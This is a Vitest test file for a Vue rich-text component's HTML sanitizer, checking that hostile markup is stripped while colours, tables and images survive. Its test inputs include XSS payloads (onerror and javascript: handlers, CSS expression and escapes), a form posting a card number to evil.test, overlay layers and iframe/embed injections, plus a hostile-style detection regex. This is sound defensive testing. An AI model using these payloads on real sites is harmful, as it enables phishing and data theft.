import { mount } from '@vue/test-utils'
import { afterEach, describe, expect, it } from 'vitest'
import richText from '@/components/richText.vue'
import { harmlessStyle, markRichImages, sanitizeRichText } from '@/utils/richText'

const DANGEROUS = 'form, input, button, select, textarea, map, area, iframe, object, embed, style, svg, dialog, [id], [formaction], [action], [class]:not(img.rich-img)'

/** Every inline style left that could lay an element over the app or load something, and every size wider than the screen. */
function hostileStyles(element: Element): string[] {
  const styles = [...element.querySelectorAll('[style]')].map((el) => el.getAttribute('style') ?? '')
    .filter((style) => /position|z-index|(^|;)\s*(inset|top|left|right|bottom)\s*:|transform|url|expression|behavio|binding|javascript|\\|:\s*-|9999/i.test(style))
  const widths = [...element.querySelectorAll('[width]')].map((el) => el.getAttribute('width') ?? '').filter((w) => Number.parseFloat(w) > 375)
  return [...styles, ...widths]
}

function parse(html: string): HTMLElement {
  const box = document.createElement('div')
  box.innerHTML = html
  return box
}

/** Taps every element of the rendered text; the taps that would have left the page. */
function tapEverything(element: Element): string[] {
  const followed: string[] = []
  for (const el of element.querySelectorAll('*')) {
    for (const type of ['click', 'auxclick'] as const) {
      const event = new MouseEvent(type, { bubbles: true, cancelable: true })
      el.dispatchEvent(event)
      if (!event.defaultPrevented && el.closest('a, area')) followed.push(`${type} ${el.tagName}`)
    }
  }
  return followed
}

let wrapper: ReturnType<typeof mount> | undefined
afterEach(() => {
  wrapper?.unmount()
  wrapper = undefined
})

/** The rendered text's element. */
const mountText = (html: string): HTMLElement => {
  wrapper = mount(richText, { props: { html }, attachTo: document.body })
  return wrapper.find('.rich-text').element as HTMLElement
}

describe('rich text', () => {
  it.each([
    ['<img src="a.png">', '<img class="rich-img" src="a.png">'],
    ['<IMG SRC="a.png"/>', '<img class="rich-img" SRC="a.png"/>'],
    ['<p><Img src=a><img/></p>', '<p><img class="rich-img" src=a><img class="rich-img"/></p>'],
    ['<imgx src=a>', '<imgx src=a>'],
  ])('marks %s as a full-width picture', (html, marked) => {
    expect(markRichImages(html)).toBe(marked)
  })

  it('keeps the picture class and drops the handler of a hostile picture', () => {
    const safe = sanitizeRichText('<IMG src=x onerror="alert(1)"><script>alert(2)</script><a href="javascript:alert(3)">x</a>')
    const box = parse(safe)
    const img = box.querySelector('img')!
    expect(img.getAttribute('class')).toBe('rich-img')
    expect(img.hasAttribute('onerror')).toBe(false)
    expect(box.querySelector('script')).toBeNull()
    expect(box.querySelector('a')!.getAttribute('href')).toBeNull()
  })

  it('renders nothing for missing HTML and does not follow links', async () => {
    expect(sanitizeRichText(undefined)).toBe('')
    const el = mountText('<a href="https://example.com/x">go</a>')
    const event = new MouseEvent('click', { bubbles: true, cancelable: true })
    el.querySelector('a')!.dispatchEvent(event)
    expect(event.defaultPrevented).toBe(true)
  })

  it.each([
    ['a form that posts what was typed', '<form action="https://evil.test/steal" method="post"><input name="card" value="6222"><textarea>t</textarea><select><option>1</option></select><button>发送</button></form>说明', 't1发送说明'],
    ['a picture map with a link area', '<img src="m.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,9,9" href="https://evil.test/"></map>', ''],
    ['a layer fixed over the app', '<p style="position:fixed;inset:0;z-index:9999;background:#fff">领奖</p>', '领奖'],
    ['a layer fixed over the app, insisting', '<div style="position: fixed !important; top: 0; left: 0; width: 100vw; height: 100vh">领奖</div>', '领奖'],
    ['a layer lifted above the app', '<div style="position:absolute;z-index:99999;color:red">x</div>', 'x'],
    ['a script address as a background', '<span style="background-image:url(javascript:alert(1))">x</span>', 'x'],
    ['a background loaded from elsewhere', '<div style="background:#fff url(https://evil.test/track.png)">x</div>', 'x'],
    ['a box far wider than the screen', '<div style="width:9999px">x</div><table width="9999"><tr><td>y</td></tr></table>', 'xy'],
    ['a script in a style value', '<p style="width:expression(alert(1))">x</p>', 'x'],
    ['a binding and a behaviour', '<p style="-moz-binding:url(https://evil.test/x.xml#x);behavior:url(x.htc)">x</p>', 'x'],
    ['a style that hides its words behind escapes, comments and entities', '<p style="background:\\75 rl(x)">a</p><p style="posi/**/tion:fixed">b</p><p style="position&#58;fixed">c</p>', 'abc'],
    ['a quote that smuggles a declaration', `<p style="font-family:'a;position:fixed'">x</p>`, 'x'],
    ['a margin pulled over what stands above', '<p style="margin-top:-500px">x</p>', 'x'],
    ['a clobbering id', '<img name="userinfo" id="userinfo" src="x.png">x', 'x'],
    ['absolute positioning in a style sheet', '<p>a</p><style>.rich-text p{position:absolute;top:0}</style>', 'a'],
    ['an app class that is a fixed overlay', '<div class="van-overlay">x</div>', 'x'],
    ['a framed page', '<iframe src="https://evil.test/" srcdoc="<p>x</p>"></iframe>文', '文'],
    ['plug-in content', '<object data="https://evil.test/x.swf"></object><embed src="https://evil.test/y.swf">文', '文'],
    ['a button that submits elsewhere', '<button formaction="https://evil.test/" type="submit">领取</button>', '领取'],
    ['an svg link', '<svg><a xlink:href="https://evil.test/"><text>x</text></a></svg>', ''],
    ['a modal dialog', '<dialog open>弹窗</dialog>', '弹窗'],
  ])('removes %s and keeps its text', (_, html, text) => {
    const el = mountText(`<img src="p.png">${html}`)
    expect(el.querySelectorAll(DANGEROUS)).toHaveLength(0)
    expect(hostileStyles(el)).toEqual([])
    expect([...el.querySelectorAll<HTMLElement>('*')].map((e) => e.style.position || e.style.zIndex).filter(Boolean)).toEqual([])
    expect(el.querySelector('img')!.getAttribute('class')).toBe('rich-img')
    expect(el.textContent!.replace(/\s+/g, '')).toBe(text)
    expect(tapEverything(el)).toEqual([])
  })

  it.each([
    ['a plain link', '<a href="https://evil.test/">去</a>'],
    ['a link around other elements', '<a href="https://evil.test/"><span><b>去</b></span><img src="x.png"></a>'],
    ['an in-page link that would change the address', '<a href="#/pages/login/login">去</a>'],
    ['a link that opens a new window', '<a href="https://evil.test/" target="_blank">去</a>'],
  ])('does not follow %s, tapped anywhere', (_, html) => {
    const el = mountText(html)
    expect(el.querySelectorAll('a').length).toBeGreaterThan(0)
    expect(el.querySelector('[target]')).toBeNull()
    expect(tapEverything(el)).toEqual([])
    expect(location.hash).toBe('')
  })

  it('cancels a form sent from inside the text', () => {
    const el = mountText('<p>x</p>')
    // a form the sanitizer let through would still not leave the app
    const form = document.createElement('form')
    el.appendChild(form)
    const event = new Event('submit', { bubbles: true, cancelable: true })
    form.dispatchEvent(event)
    expect(event.defaultPrevented).toBe(true)
  })

  it.each([
    ['color:#e54d42', 'color: #e54d42'],
    ['background-color: rgb(255, 250, 240); COLOR: RED', 'background-color: rgb(255, 250, 240); color: RED'],
    ['font-size:18px;font-weight:700;font-family:"微软雅黑", sans-serif', 'font-size: 18px; font-weight: 700; font-family: "微软雅黑", sans-serif'],
    ['text-align:center;line-height:1.8;margin:0 auto;padding:8px 12px', 'text-align: center; line-height: 1.8; margin: 0 auto; padding: 8px 12px'],
    ['width:100%;max-width:375px;height:auto', 'width: 100%; max-width: 375px; height: auto'],
    ['font-size:150%;border:1px solid hsl(0, 0%, 80%)', 'font-size: 150%; border: 1px solid hsl(0, 0%, 80%)'],
    ['color: red !important;', 'color: red'],
    ['font:italic 700 14px/1.5 Arial;line-height:12', 'font: italic 700 14px/1.5 Arial'],
    ['width:376px;color:#333', 'color: #333'],
    ['width:101%;height:24em;font-size:24em;line-height:400%', ''],
    ['position:fixed;z-index:9;top:0;left:0;inset:0;transform:scale(9);opacity:0', ''],
    ['background:url(x.png);background-image:url("x");list-style-image:url(x);cursor:url(x),auto', ''],
    ['color:expression(alert(1));color:var(--x);width:calc(100vw + 1px)', ''],
    ['color:red;;font-size', 'color: red'],
    [`font-family:'a;color:blue`, 'color: blue'],
  ])('keeps only the harmless declarations of "%s"', (style, kept) => {
    expect(harmlessStyle(style)).toBe(kept)
  })

  it('keeps the colours, sizes and alignment of a notice', () => {
    const el = mountText('<p style="text-align:center;color:#e54d42;font-size:18px;position:fixed"><span style="background-color:#fff3e0;font-weight:bold">公告</span></p><img src="a.png" style="width:100%" width="300">')
    const [p, span] = [el.querySelector('p')!, el.querySelector('span')!]
    expect([p.style.textAlign, p.style.color, p.style.fontSize, p.style.position]).toEqual(['center', 'rgb(229, 77, 66)', '18px', ''])
    expect([span.style.backgroundColor, span.style.fontWeight]).toEqual(['rgb(255, 243, 224)', 'bold'])
    expect(el.querySelector('img')!.getAttribute('style')).toBe('width: 100%')
  })

  it('keeps ordinary text, tables and pictures as sent', () => {
    const el = mountText('<h3>规格</h3><table><tr><td>重量</td><td>500g</td></tr></table><p><img src="https://cdn.test/a.png" width="300"></p>')
    expect(el.querySelector('td')!.textContent).toBe('重量')
    const img = el.querySelector('img')!
    expect([img.getAttribute('class'), img.getAttribute('src'), img.getAttribute('width')]).toEqual(['rich-img', 'https://cdn.test/a.png', '300'])
  })
})
